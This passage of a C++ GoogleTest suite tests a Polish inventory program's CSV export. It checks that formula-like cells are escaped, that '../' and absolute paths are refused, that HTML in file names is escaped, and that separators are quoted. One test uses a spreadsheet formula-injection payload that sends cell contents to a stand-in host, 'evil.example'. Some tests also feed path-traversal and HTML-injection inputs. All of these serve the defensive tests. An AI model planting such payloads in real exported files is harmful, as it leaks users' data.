  EXPECT_EQ(names(_mgs->_Jednostki_metryczne_tab), (std::vector<std::string>{"szt.", "godz."}));
  // A rate made from a name alone takes that name as its percent, whereas "8%" gets 8.
  EXPECT_EQ(rate_of(2), "zw.=zw.");
  EXPECT_EQ(rate_of(3), "8%=8");
}

TEST_F(GoodsExport, CellsThatASpreadsheetTakesForFormulasAreTextAndNumbersStayNumbers) {
  if (python().empty()) GTEST_SKIP() << "python3-dbf / python3-dbfread are not installed";
  // Cells starting with =, - or + are written with a leading apostrophe, while the negative price
  // -12,50 stays a plain number.
  const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")";
  Towary_tab* tab = _mgs->_Towary_tab;
  ASSERT_EQ(Towary_tab_update_nazwa(tab, ref_of(1), formula.c_str(), vtab_writer()), 0);
  ASSERT_EQ(Towary_tab_update_kod(tab, ref_of(1), "-K1", vtab_writer()), 0);
  ASSERT_EQ(Towary_tab_update_opis(tab, ref_of(1), "+1 l", vtab_writer()), 0);
  ASSERT_EQ(Towary_tab_update_cena_sprzedazy(tab, ref_of(1), -12.5, vtab_writer()), 0);
  ASSERT_EQ(mgs_Towary_to_csv(';', "towary_export.csv"), 0);
  const auto rows = read_csv("towary_export.csv");
  ASSERT_EQ(rows.size(), 6u);
  const std::vector<std::string> want = {"'" + formula, "", "'-K1", "", "'+1 l", "21,50", "-12,50", "24,00", "", "23%",
                                         "Części", "szt.", ""};
  EXPECT_EQ(rows[1], want);

  // Imported again, the goods is found by its name and keeps every field.
  const Towary before = *goods(1);
  const std::string out = import("towary_export.csv");
  // "Zaktualizowano" and an unchanged count of 5 show that the name was matched without its
  // apostrophe.
  EXPECT_NE(out.find("1. Zaktualizowano: =HYPERLINK("), std::string::npos) << out;
  const Towary& after = *goods(1);
  EXPECT_EQ(after.nazwa.str(), formula);
  EXPECT_EQ(after.kod.str(), "-K1");
  EXPECT_EQ(after.opis.str(), before.opis.str());
  EXPECT_EQ(after.cena_sprzedazy, -12.5);
  EXPECT_EQ(_mgs->_Towary_tab->size, 5);
}

TEST_F(GoodsExport, AnEmptyCatalogueExportsItsHeaderAlone) {
  // The refs go first, then a fresh store with no goods and no dictionaries.
  for (Towary_ref*& r : refs_) Towary_ref_delete(&r);
  mgs_delete(&_mgs);
  _mgs = mgs_new();
  ASSERT_EQ(mgs_Towary_to_csv(';', "towary_export.csv"), 0);
  EXPECT_EQ(read_bytes("towary_export.csv"),
            "nazwa;PKWiU;kod;rfid;opis;cena_netto_kupna;cena_netto_sprzedazy;liczba_sztuk;sciezka_do_pliku;"
            "Stawka_VAT;Typ_towaru;Jednostka_metryczna;\r\n");
}

TEST_F(GoodsExport, AFailedExportIsSaidInRedAndWritesNothing) {
  // A directory inside inst takes the plain export name, so writing it fails.
  fs::create_directories("inst/towary_export.csv");
  const fs::path outer = fs::current_path();
  fs::current_path("inst");
  // Parent, absolute and backslash paths are refused like the blocked name; only the angle
  // brackets are escaped in the reply.
  const std::pair<const char*, const char*> cases[] = {
      {"../towary_export.csv", "../towary_export.csv"},
      {"/tmp/towary_export.csv", "/tmp/towary_export.csv"},
      {"<b>\\x.csv", "&lt;b&gt;\\x.csv"},
      {"towary_export.csv", "towary_export.csv"},  // a directory stands there
  };
  for (const auto& [path, shown] : cases) {
    SCOPED_TRACE(path);
    int rc = 0;
    const std::string out = appended([&] { rc = mgs_Towary_to_csv(';', path); });
    EXPECT_EQ(rc, -1);
    EXPECT_EQ(out, std::string("<CENTER><BIG><FONT COLOR=\"RED\">\nNie mo\xBFna zapisa\xE6 pliku ") + shown +
                       " !</FONT></BIG></CENTER>\n");
  }
  // Nothing reached the directory above inst through "../".
  EXPECT_FALSE(fs::exists(outer / "towary_export.csv"));
  EXPECT_TRUE(fs::is_directory("towary_export.csv"));
  fs::current_path(outer);
}

TEST_F(GoodsExport, RowWriterQuotesCellsHoldingTheSeparator) {
  // Another separator than ";": a cell holding it is quoted too, line ends
  // inside a text become blanks.
  add_goods({6, "a|b", 1, 2, 3, 1, 1, 1, 0, "k", "dwie\nlinie"});
  strbuf* buf = strbuf_new(100);
  ASSERT_EQ(mgs_Towary_row_to_csv(buf, goods(6), '|'), 0);
  // The name is quoted for its '|', the line end became a blank, the numbers come quoted with a
  // decimal comma, and the row ends with the separator and a bare LF.
  EXPECT_EQ(std::string(buf->data, buf->size), "\"a|b\"||k||dwie linie|\"1,00\"|\"2,00\"|\"3,00\"||23%|Części|szt.|\n");
  // A null goods or a null buffer gives -1.
  EXPECT_EQ(mgs_Towary_row_to_csv(buf, nullptr, ';'), -1);
  EXPECT_EQ(mgs_Towary_row_to_csv(nullptr, goods(6), ';'), -1);
  strbuf_delete(&buf);
}

}  // namespace
